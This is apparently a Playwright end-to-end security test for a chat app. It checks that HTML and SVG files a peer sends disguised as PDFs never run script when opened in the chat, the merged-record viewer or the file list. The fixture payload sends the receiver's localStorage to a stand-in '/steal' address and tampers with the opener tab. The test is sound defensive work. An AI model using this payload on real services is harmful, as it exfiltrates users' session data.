// Files a peer sends, opened by the other side: the peer stores files through
// the chat service's own calls with a declared type of their choosing (a page
// with script declared text/html and named like a PDF, an SVG with script, a
// real picture named like a PDF) and sends them, singly and as a merged
// record. The receiver taps each one in the chat, in the merged-record viewer
// and in the conversation's file list: no script of a file ever runs, nothing
// opened can reach the app's tab, and a picture still opens by its bytes.
import crypto from 'node:crypto'
import type { BrowserContext, Page } from '@playwright/test'
import { apiUrls } from '../../src/api'
import { CHAT, expect, test } from '../fixtures'
import { CHAT_ROUTE, ChatScreen } from '../pages/chat'
import { app } from '../pages/app'
import { pageSection } from '../pages/stack'
import { CHEN, LIN, signIn } from '../signedIn'

const MERGED = '/pages/usePack/allMessageList/index'
const FILES = '/pages/addressBook/components/searchMessageHL/fileList'

/** what a hostile file's script does: sends the storage away, marks the app's storage and its tab */
const STEAL = `fetch('http://127.0.0.1:9/steal?' + encodeURIComponent(JSON.stringify(localStorage)));
localStorage.setItem('__pwned', '1');
try { opener.document.title = 'pwned'; opener.__pwned = 1 } catch (e) {}`
const HTML = `<!DOCTYPE html><html><body><h1>Minutes</h1><script>${STEAL}</script></body></html>`
const SVG = `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${STEAL}</script></svg>`
// a 1×1 PNG
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
  'base64',
)

const SENT = [
  { name: 'minutes.pdf', type: 'text/html', bytes: Buffer.from(HTML) },
  { name: 'plan.pdf', type: 'image/svg+xml', bytes: Buffer.from(SVG) },
  { name: 'scan.pdf', type: 'application/pdf', bytes: PNG },
]
const HOSTILE = SENT.slice(0, 2)

/**
 * the peer's browser stores a file through the chat service's pre-upload,
 * object store and callback, and sends it to the user; resolves with the
 * message's id
 */
async function sendFile(peer: Page, to: string, f: (typeof SENT)[number]): Promise<string> {
  const md5 = crypto.createHash('md5').update(f.bytes).digest('hex')
  return peer.evaluate(
    async ({ chat, paths, who, to, f, md5 }) => {
      const post = async (path: string, body: Record<string, unknown>) => {
        const res = await fetch(chat + '/api' + path, {
          method: 'POST',
          headers: { 'Content-Type': 'application/json' },
          body: JSON.stringify({ from: who.id, api_token: who.api_token, ...body }),
        })
        return res.json()
      }
      const pre = await post(paths.pre, {
        filemd5: md5,
        filesize: f.bytes.length,
        filename: f.name,
        mimeType: f.type,
        duration: 0,
      })
      const form = new FormData()
      const fields = pre.data.huaweiyunData
      for (const k of [
        'AccessKeyId',
        'host',
        'key',
        'policy',
        'signature',
        'success_action_status',
        'x-obs-acl',
      ])
        form.append(k, fields[k])
      form.append('file', new Blob([new Uint8Array(f.bytes)], { type: f.type }), f.name)
      const stored = await fetch(pre.data.host, { method: 'POST', body: form })
      if (!stored.ok) throw new Error('store: ' + (await stored.text()))
      const file = await (await fetch(fields.callbackUrl)).json()
      const sent = await post(paths.send, { to, type: 1, file_id: file.data.id })
      return String(sent.data.msgid)
    },
    {
      chat: CHAT,
      paths: { pre: '/v1/666033885453e', send: apiUrls.createFileMessage },
      who: CHEN,
      to,
      f: { name: f.name, type: f.type, bytes: [...f.bytes] },
      md5,
    },
  )
}

/** the peer forwards messages to the user as one merged record */
async function sendMerged(peer: Page, to: string, msgids: string[]): Promise<void> {
  await peer.evaluate(
    async ({ chat, path, who, to, msgids }) => {
      const res = await fetch(chat + '/api' + path, {
        method: 'POST',
        headers: { 'Content-Type': 'application/json' },
        body: JSON.stringify({
          from: who.id,
          api_token: who.api_token,
          type: 1,
          to,
          group_id: '',
          msgid: msgids.join(','),
          from_session_type: 1,
          session_content: '[聊天记录]',
          title: '会议文件',
        }),
      })
      if (!res.ok) throw new Error(String(res.status))
    },
    { chat: CHAT, path: apiUrls.post6656854f8d4e9, who: CHEN, to, msgids },
  )
}

/** every request of the context to the thief's address */
function stolen(context: BrowserContext): string[] {
  const seen: string[] = []
  context.on('request', (r) => {
    if (r.url().includes('/steal')) seen.push(r.url())
  })
  return seen
}

/**
 * taps a hostile file and checks it was saved under its name and shown nowhere;
 * `tap` performs the tap
 */
async function savedNotShown(page: Page, name: string, tap: () => Promise<void>) {
  const context = page.context()
  const pages = context.pages().length
  const download = page.waitForEvent('download')
  await tap()
  expect((await download).suggestedFilename()).toBe(name)
  expect(context.pages()).toHaveLength(pages)
}

/** taps the real picture: it opens in a tab of its own, as a picture, with no way back to the app */
async function shownAsPicture(page: Page, tap: () => Promise<void>) {
  const tab = page.context().waitForEvent('page')
  await tap()
  const opened = await tab
  await opened.waitForLoadState()
  expect(await opened.evaluate(() => [window.opener, document.contentType])).toEqual([null, 'image/png'])
  await opened.close()
}

test('a file a peer declares as a page or an SVG never runs: saved from the chat, the merged viewer and the file list', async ({
  phone,
}) => {
  const lin = await phone()
  const chen = await phone()
  const thefts = stolen(lin.context())
  await signIn(chen, CHEN)
  await signIn(lin, LIN)
  const ids: string[] = []
  for (const f of SENT) ids.push(await sendFile(chen, LIN.id, f))
  await sendMerged(chen, LIN.id, ids)

  await app(lin).navigateTo(
    `${CHAT_ROUTE}?type=one&name=${encodeURIComponent('陈工')}&id=C2C-${CHEN.id}&to=${CHEN.id}&isTop=0`,
  )
  const chat = new ChatScreen(lin)
  const bubble = (name: string) => chat.root.locator('.zcl__file', { hasText: name })
  for (const f of SENT) await expect(bubble(f.name)).toBeVisible()
  await lin.screenshot({ path: test.info().outputPath('sent-files-chat.png') })

  // the chat's bubbles
  for (const f of HOSTILE) await savedNotShown(lin, f.name, () => bubble(f.name).click())
  await shownAsPicture(lin, () => bubble('scan.pdf').click())

  // the merged viewer
  await chat.root.locator('.zcl__merged', { hasText: '会议文件' }).click()
  const merged = pageSection(lin, MERGED)
  const entry = (name: string) => merged.locator('.merged__file', { hasText: name })
  await expect(entry('minutes.pdf')).toBeVisible()
  for (const f of HOSTILE) await savedNotShown(lin, f.name, () => entry(f.name).click())
  await shownAsPicture(lin, () => entry('scan.pdf').click())

  // the conversation's file list
  await app(lin).navigateTo(`${FILES}?sessionId=C2C-${CHEN.id}`)
  const list = pageSection(lin, FILES)
  const row = (name: string) => list.locator('[data-entry="file"]', { hasText: name })
  await expect(row('minutes.pdf')).toBeVisible()
  for (const f of HOSTILE) await savedNotShown(lin, f.name, () => row(f.name).click())
  await shownAsPicture(lin, () => row('scan.pdf').click())

  // no script of a file ran anywhere: nothing was sent away, the app's storage and tab are untouched
  expect(thefts).toEqual([])
  expect(
    await lin.evaluate(() => [
      localStorage.getItem('__pwned'),
      (window as { __pwned?: number }).__pwned ?? null,
    ]),
  ).toEqual([null, null])
  expect(await lin.title()).not.toBe('pwned')
})
